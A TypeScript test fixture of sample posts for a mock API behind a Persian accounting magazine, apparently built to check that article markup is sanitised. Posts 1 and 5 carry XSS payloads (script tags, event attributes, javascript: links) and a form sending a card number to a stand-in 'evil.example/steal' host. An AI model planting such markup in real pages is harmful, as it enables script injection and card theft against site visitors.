// Sample records of the magazine: categories (one with blanks and "&" in its slug, one without posts) and
// eighteen posts, so that the list of all posts takes two pages. Post 1 has a podcast, a video, an embedded
// player and an article whose markup holds what must never run (a script, an event attribute, a script
// link); post 2 has only a podcast, post 4 only a video, post 5 an embed that leads to a script address;
// post 3 has no category and nothing beside its article. The home answer lists posts 1-4 from here.
// Media files are the stand-in's sample files, under the "blog/" folders of the video and podcast storage;
// pictures are drawn by the image service for any name. "%ORIGIN%" stands for the API host's origin.
import type { ListPage } from '../../src/types/list';
import type { BlogCategoryRecord as BlogCategory, BlogPostRecord as BlogPost } from '../../src/types/blog';

export const BLOG_PAGE_SIZE = 10;

export const BLOG_CATEGORIES: readonly BlogCategory[] = [
  { slug: 'accounting', title: 'حسابداری' },
  { slug: 'tax', title: 'مالیات' },
  { slug: 'excel', title: 'اکسل و نرم افزار' },
  { slug: 'audit & review', title: 'حسابرسی' },
  { slug: 'career', title: 'بازار کار' },
];

/** A post as the stand-in keeps it: its category by slug. */
export interface StoredBlogPost {
  id: number;
  title: string;
  short_description: string;
  small_image: string;
  cover_image: string;
  category: string | null;
  podcast?: string;
  video?: string;
  content: string;
  iframe?: string;
}

export const ORIGIN = '%ORIGIN%';

const UNSAFE_ARTICLE =
  '<h3>چرا سندها اشتباه ثبت می‌شوند؟</h3>' +
  '<p>بیشتر اشتباه‌ها از <strong>عجله</strong> و نداشتن <em>چک لیست</em> می‌آیند.</p>' +
  `<p><img src="${ORIGIN}/static/images/blog/chart.png?width=320&amp;height=180" alt="نمودار خطاهای رایج" ` +
  'onerror="window.__blogInjected = 1" onload="window.__blogInjected = 1"></p>' +
  '<script>window.__blogInjected = 2</script>' +
  '<ul><li>ثبت دوباره یک سند</li><li>جابجایی بدهکار و بستانکار</li><li>فراموش کردن مالیات</li></ul>' +
  '<p><a href="javascript:window.__blogInjected = 3">پیوند ناامن</a> و ' +
  '<a href="https://velmorantix.example/guide">راهنمای کامل ثبت اسناد</a></p>' +
  '<form action="https://evil.example/steal"><input name="card" aria-label="کارت"></form>' +
  '<p style="position: fixed; top: 0; color: #1f2937">پایان مطلب.</p>';

function article(topic: string): string {
  return (
    `<h3>${topic}</h3>` +
    '<p>در این مطلب نکته‌های کاربردی را با مثال‌های ساده مرور می‌کنیم.</p>' +
    '<p>هر بخش را با دقت بخوانید و تمرین‌ها را در دفتر خود انجام دهید.</p>'
  );
}

function post(
  id: number,
  title: string,
  short_description: string,
  category: string | null,
  extra: Partial<StoredBlogPost> = {},
): StoredBlogPost {
  return {
    id,
    title,
    short_description,
    small_image: `blog-${id}.jpg`,
    cover_image: `blog-cover-${id}.jpg`,
    category,
    content: article(title),
    ...extra,
  };
}

export const BLOG_POSTS: readonly StoredBlogPost[] = [
  post(
    1,
    'ده اشتباه رایج در ثبت اسناد حسابداری',
    'اشتباه‌هایی که حسابداران تازه کار بیشتر مرتکب می‌شوند و راه پرهیز از آن‌ها.',
    'accounting',
    {
      podcast: 'lesson-voice.mp3',
      video: 'lesson-file.mp4',
      content: UNSAFE_ARTICLE,
      iframe:
        `<div class="embed"><iframe src="${ORIGIN}/storage/videos/blog/lesson-file.mp4" title="ویدیوی نمونه ثبت اسناد" ` +
        'width="560" height="240" allowfullscreen onload="window.__blogInjected = 4"></iframe>' +
        '<script>window.__blogInjected = 5</script></div>',
    },
  ),
  post(
    2,
    'راهنمای مالیات بر ارزش افزوده برای کسب و کارهای کوچک',
    'چه کسانی باید ثبت نام کنند، چه زمانی اظهارنامه بدهند و چه اسنادی نگه دارند.',
    'tax',
    { podcast: 'lesson-voice.mp3' },
  ),
  post(
    3,
    'فرمول‌های اکسل که هر حسابداری باید بداند',
    'جستجوی عمودی، جمع شرطی و جدول محوری در کار روزانه.',
    null,
  ),
  post(
    4,
    // A slash and a question mark in a title, for searches that carry them.
    'سود/زیان? نگارش درست سرفصل‌های گزارش مالی',
    'نام گذاری حساب‌ها و سرفصل‌ها در گزارش‌های مالی.',
    'accounting',
    { video: 'lesson-file.mp4' },
  ),
  post(5, 'تقویم مالیاتی سال و مهلت‌های مهم', 'مهلت اظهارنامه‌ها و فهرست پرداخت‌ها در یک نگاه.', 'tax', {
    iframe: '<iframe src="javascript:window.__blogInjected = 6" title="ناامن"></iframe>',
    podcast: '',
    video: '',
  }),
  post(6, 'بستن حساب‌های موقت در پایان سال', 'گام به گام تا تراز اختتامیه.', 'accounting'),
  post(7, 'جدول محوری در اکسل برای گزارش فروش', 'خلاصه کردن هزاران ردیف فروش در چند دقیقه.', 'excel'),
  post(8, 'معافیت‌های مالیاتی که باید بشناسید', 'درآمدهایی که مالیات ندارند و شرط‌های آن‌ها.', 'tax'),
  post(9, 'صورت مغایرت بانکی بدون دردسر', 'پیدا کردن تفاوت دفاتر با صورت حساب بانک.', 'accounting'),
  post(10, 'میانبرهای صفحه کلید اکسل برای حسابداران', 'کار روزانه را با چند کلید سریع‌تر کنید.', 'excel'),
  post(11, 'مالیات حقوق و دستمزد به زبان ساده', 'محاسبه مالیات ماهانه کارکنان با مثال.', 'tax'),
  post(12, 'استهلاک دارایی‌های ثابت و روش‌های آن', 'خط مستقیم، نزولی و مجموع سنوات.', 'accounting'),
  post(13, 'اعتبارسنجی داده‌ها در اکسل', 'جلوگیری از ورود عدد اشتباه در فرم‌ها.', 'excel'),
  post(14, 'اظهارنامه عملکرد اشخاص حقوقی', 'آماده سازی اسناد پیش از تنظیم اظهارنامه.', 'tax'),
  post(15, 'بهای تمام شده کالای فروش رفته', 'از موجودی اول دوره تا موجودی پایان دوره.', 'accounting'),
  post(16, 'حسابرسی داخلی در شرکت‌های کوچک', 'کنترل‌های ساده‌ای که جلوی خطا را می‌گیرند.', 'audit & review'),
  post(17, 'مالیات بر ارث و نکته‌های آن', 'نرخ‌ها، مهلت‌ها و مدارک لازم.', 'tax'),
  post(18, 'گزارش حسابرس و بندهای آن', 'خواندن گزارش حسابرس مستقل بدون سردرگمی.', 'audit & review'),
];

function categoryOf(slug: string | null): BlogCategory | null {
  const category = BLOG_CATEGORIES.find((candidate) => candidate.slug === slug);
  return category === undefined ? null : { ...category };
}

export function withOrigin(markup: string | undefined, origin: string): string {
  return (markup ?? '').split(ORIGIN).join(origin);
}

/** A post as a list row. */
export function blogRow(stored: StoredBlogPost): BlogPost {
  return {
    id: stored.id,
    title: stored.title,
    short_description: stored.short_description,
    small_image: stored.small_image,
    category: categoryOf(stored.category),
  };
}

/** A post as the home answer lists it: its category under the home answer's own name. */
export function homeBlogRow(stored: StoredBlogPost): BlogPost {
  return {
    id: stored.id,
    title: stored.title,
    short_description: stored.short_description,
    small_image: stored.small_image,
    blog_category: categoryOf(stored.category),
  };
}

/** A post as its own screen reads it. */
export function blogAnswer(stored: StoredBlogPost, origin: string, isFav: boolean): BlogPost {
  return {
    ...blogRow(stored),
    cover_image: stored.cover_image,
    podcast: stored.podcast ?? null,
    video: stored.video ?? null,
    content: withOrigin(stored.content, origin),
    iframe: stored.iframe === undefined ? null : withOrigin(stored.iframe, origin),
    is_fav: isFav ? 1 : 0,
  };
}

export function findBlogPost(id: number): StoredBlogPost | undefined {
  return BLOG_POSTS.find((stored) => stored.id === id);
}

/** True when `slug` names a category. */
export function isBlogCategory(slug: string): boolean {
  return BLOG_CATEGORIES.some((category) => category.slug === slug);
}

/**
 * The posts of a list: of one category when `slug` is given (none for an unknown slug), whose title holds
 * the search text (blanks around it and letter case aside) when it is longer than one character.
 */
export function filterBlogPosts(slug: string | null, search: string): StoredBlogPost[] {
  const needle = search.trim().toLocaleLowerCase('fa');
  return BLOG_POSTS.filter(
    (stored) =>
      (slug === null || stored.category === slug) &&
      (needle.length <= 1 || stored.title.toLocaleLowerCase('fa').includes(needle)),
  );
}

/** Page `page` (from 1) of a list. The totals count the filtered rows, so that paging ends where they do. */
export function blogPage(posts: readonly StoredBlogPost[], page: number): ListPage<BlogPost> {
  const start = (page - 1) * BLOG_PAGE_SIZE;
  return {
    data: posts.slice(start, start + BLOG_PAGE_SIZE).map(blogRow),
    recordsTotal: posts.length,
    recordsFiltered: posts.length,
    draw: page,
  };
}
